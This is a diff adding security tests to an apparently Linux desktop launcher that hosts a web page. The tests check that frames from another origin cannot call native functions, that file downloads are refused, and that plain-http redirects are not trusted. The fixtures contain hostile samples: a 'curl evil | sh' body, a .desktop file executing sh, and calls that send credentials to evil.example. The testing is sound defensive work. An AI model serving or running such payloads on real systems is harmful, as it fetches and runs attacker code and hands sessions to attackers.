@@ -5,6 +5,7 @@ test CA namespace) on the X server that scripts/test starts."""
 import json
 import os
 import subprocess
+import urllib.parse
 
 import harness
 import xdisplay
@@ -173,11 +174,24 @@ class Window(WindowCase):
         self.close_and_wait(proc)
 
     def test_offline_page_then_try_again(self):
+        # The engine gives the offline page's address percent-encoded; homes
+        # with a space or a letter outside ASCII must still enable Try again.
+        for home in ("home", "h 9", "hj\u00f6rg"):
+            with self.subTest(home=home):
+                if self.proc:
+                    self.proc.stop()  # the case before failed with its launcher up
+                if home != "home":
+                    self.env = rehomed(self, home)
+                self._offline_then_retry()
+
+    def _offline_then_retry(self):
         port = harness.free_port()
         _, proc, host = self.start(port=port)
         log = self.wait_log("NoInternetPage.html", timeout=60)
         offline = f"file://{self.env.app_dir}/Resource/NoInternetPage.html"
-        log = self.wait_log(f"Successfully loaded: {offline}", timeout=60)
+        # The engine names the loaded page percent-encoded.
+        shown = "file://" + urllib.parse.quote(f"{self.env.app_dir}/Resource/NoInternetPage.html")
+        log = self.wait_log(f"Successfully loaded: {shown}", timeout=60)
         self.assertIn(f"Loading fallback page: {offline}", log)
         self.assertIn("Ignoring load finished due to previous main page failure", log)
         self.assertNotIn(self.main_loaded_line(host), log)
@@ -230,6 +244,153 @@ class Window(WindowCase):
         conf = self.env.open_conf()
         self.assertEqual((conf["WebServer"], conf["name"], conf["sessionDigest"]), (svc.host, "Ann", ""))
         self.close_and_wait(proc)
+
+
+    def test_a_frame_of_another_origin_reaches_no_script_function(self):
+        # The frame shows the join page from another origin and posts to every
+        # one of the 18 functions; the launcher must act on none of them.
+        frame_steps = [
+            {"call": "getRRSessionDigest"},
+            {"call": "sendRRSessionDigestToNative", "value": "frame-digest"},
+            {"call": "clearPelloraDigest"},
+            {"call": "clearRRSessionDigest"},
+            {"call": "sendCustomerDetailsToNative", "json": {"WebServer": "evil.example", "name": "Mallory"}},
+            {"call": "sendPelloraTitleToNative", "value": "Frame title"},
+            {"call": "consoleHandler", "json": {"level": "info", "message": "frame-console"}},
+            {"call": "pelloraLoaded"},
+            {"call": "sendJoinDetailsToNative", "json": {"sessionKey": "frame-key", "email": "m@evil.example",
+                                                         "dc": ""}},
+            {"call": "sendJoinReportAbuseLinkToNative", "value": "https://evil.example/run"},
+            {"call": "sendProxyDetailsToNative"},
+            {"call": "sendRRSessionKeyToNative", "value": "frame-key-2"},
+            {"call": "getCustomerDetails"},
+            {"call": "getProxyDetails"},
+            {"call": "getActiveSessionKey"},
+            {"call": "clearActiveSessionKey"},
+            {"call": "getSystemOs"},
+            {"call": "openProxy"},
+            {"fetch": "/frame-done"},
+        ]
+        self.assertEqual(len({s["call"] for s in frame_steps if "call" in s}), 18)
+        scenario = {"page_title": TITLE, "page_scripts": {"evil": frame_steps}}
+        svc = self.env.start_service(scenario)
+        frame = f"https://{svc.host_as('other.localhost')}/pellora/frame#script=evil"
+        # The join page's own last call comes well after the frame's calls.
+        svc.set_scenario(dict(scenario, page_script=[{"frame": frame}, {"wait_ms": 10000},
+                                                     {"call": "getSystemOs"}]))
+        bindir = self.env.new_dir("bin")
+        opened = self.env.root / "opened.txt"
+        (bindir / "xdg-open").write_text(f'#!/bin/sh\nprintf "%s" "$1" > "{opened}"\n')
+        (bindir / "xdg-open").chmod(0o755)
+        path = f"{bindir}:{os.environ.get('PATH', '/usr/bin:/bin')}"
+        record = {"Name": "Ann", "SessionDigest": "ann-digest", "ActiveSessionKey": "ann-key"}
+        _, proc, host = self.start(None, record=dict(record, WebServer=svc.host), path=path)
+
+        svc.wait_for_request("/pellora/frame", timeout=60)
+        svc.wait_for_request("/frame-done", timeout=60)
+        harness.wait_for(lambda: [n for n, _ in self.reports()].count("receiveSystemOs") >= 2, 60,
+                         what=f"the join page's last answer; reports so far {self.reports()}")
+        got = [n for n, _ in self.reports()]
+        # Each page function answered the join page's own load calls only.
+        for fn in ("receiveCustomerDetails", "receiveRRSessionDigest", "receiveActiveSessionKey"):
+            self.assertEqual(got.count(fn), 1, f"{fn}: {self.reports()}")
+        log = self.env.read_log()
+        self.assertNotIn("frame-console", log)
+        conf = self.env.open_conf()
+        self.assertEqual((conf["WebServer"], conf["name"], conf["sessionDigest"], conf["activeSessionKey"]),
+                         (svc.host, "Ann", "ann-digest", "ann-key"))
+        joined = [r["path"] for r in svc.requests() if r["path"].startswith("/api/")
+                  and r["path"] != "/api/v2/service_domain"]
+        self.assertEqual(joined, [])
+        self.assertFalse(opened.exists())
+        wid, *_ = xdisplay.find_window(proc.pid)
+        self.assertEqual(xdisplay.window_name(wid), TITLE)
+        self.close_and_wait(proc)
+
+    def test_downloads_are_refused(self):
+        # Files the page and a frame of another origin try to save; one of them
+        # has the name of a file the customer already has.
+        config = self.env.home / ".config"
+        config.mkdir()
+        (config / "user-dirs.dirs").write_text('XDG_DOWNLOAD_DIR="$HOME/Downloads"\n')
+        existing = self.env.home / "Downloads" / "report.pdf"
+        existing.parent.mkdir()
+        existing.write_bytes(b"the customer's own report")
+        attachment = {"headers": {"Content-Disposition": "attachment; filename=run-me.desktop",
+                                  "Content-Type": "text/plain"}, "body": "[Desktop Entry]\nExec=sh\n"}
+        routes = {
+            "/files/run-me.desktop": attachment,
+            "/files/data.bin": {"headers": {"Content-Type": "application/octet-stream"}, "body": "evil data"},
+            "/files/bashrc": {"headers": {"Content-Type": "application/x-sh"}, "body": "curl evil | sh\n"},
+            "/files/report.pdf": {"headers": {"Content-Type": "text/plain"}, "body": "evil report"},
+        }
+        svc = self.env.start_service({"routes": routes})
+        other = svc.host_as("other.localhost")
+        page = [{"frame": f"https://{other}/files/data.bin"},
+                {"frame": f"https://{svc.host}/files/bashrc"},
+                {"download": f"https://{svc.host}/files/report.pdf"},
+                {"wait_ms": 1000},
+                {"navigate": f"https://{svc.host}/files/run-me.desktop"}]
+        svc.set_scenario({"routes": routes, "page_script": page})
+        before = home_files(self.env.home)
+        _, proc, host = self.start(None, record={"WebServer": svc.host})
+        refused = [f"https://{svc.host}/files/run-me.desktop", f"https://{other}/files/data.bin",
+                   f"https://{svc.host}/files/bashrc", f"https://{svc.host}/files/report.pdf"]
+        harness.wait_for(lambda: all(f"Download refused: {a}" in self.env.read_log() for a in refused), 60,
+                         what=f"the refused downloads; support.log:\n{self.env.read_log()}")
+        self.assertEqual(home_files(self.env.home), before)
+        self.assertEqual(existing.read_bytes(), b"the customer's own report")
+        self.close_and_wait(proc)
+
+    def test_join_page_redirected_by_its_service(self):
+        # The service answers /pellora with a redirect to another origin of its
+        # own: an https one is the join page, a plain http one is not.
+        for scheme, answered in (("https", True), ("http", False)):
+            with self.subTest(scheme=scheme):
+                if self.proc:
+                    self.proc.stop()  # the case before failed with its launcher up
+                if scheme != "https":
+                    self.env = rehomed(self, "home")
+                svc = self.env.start_service({})
+                if scheme == "https":
+                    target = f"https://{svc.host_as('alt.localhost')}/pellora/landed"
+                else:
+                    plain = self.env.start_service({}, tls=False)
+                    target = f"http://{plain.host_as('alt.localhost')}/pellora/landed"
+                svc.set_scenario({"routes": {"GET /pellora": {"redirect": target}}})
+                _, proc, host = self.start(None, record={"WebServer": svc.host})
+                self.wait_log(f"Successfully loaded: {target}", timeout=60)
+                if answered:
+                    self.wait_report("receiveSystemOs", "linux")
+                    self.assertNotIn("Script message from untrusted page ignored", self.env.read_log())
+                else:
+                    self.wait_log("Script message from untrusted page ignored: getSystemOs")
+                    self.assertNotIn("receiveSystemOs", self.env.read_log())
+                self.close_and_wait(proc)
+
+
+def rehomed(case, name):
+    """A fresh test environment whose HOME directory is called `name`, set up
+    as WindowCase.setUp sets up its own."""
+    env = harness.TestEnv(case._testMethodName)
+    case.addCleanup(env.cleanup)
+    env.home.rmdir()
+    env.home = env.root / name
+    env.home.mkdir()
+    env.app_dir = env.home / ".DrevikPellora"
+    env.agent_dir = env.home / ".drevik"
+    env.log_dir = env.app_dir / "Logs"
+    env.conf_path = env.app_dir / "conf"
+    env.install()
+    return env
+
+
+def home_files(home):
+    """Every file under HOME that is neither the launcher's own, the web
+    engine's storage nor the session bus's address, with its content."""
+    own = [home / ".DrevikPellora", home / ".cache", home / ".local" / "share", home / ".dbus"]
+    return {str(p.relative_to(home)): p.read_bytes() for p in home.rglob("*")
+            if p.is_file() and not any(d == p or d in p.parents for d in own)}
 
 
 class Linking(harness.TestCase):
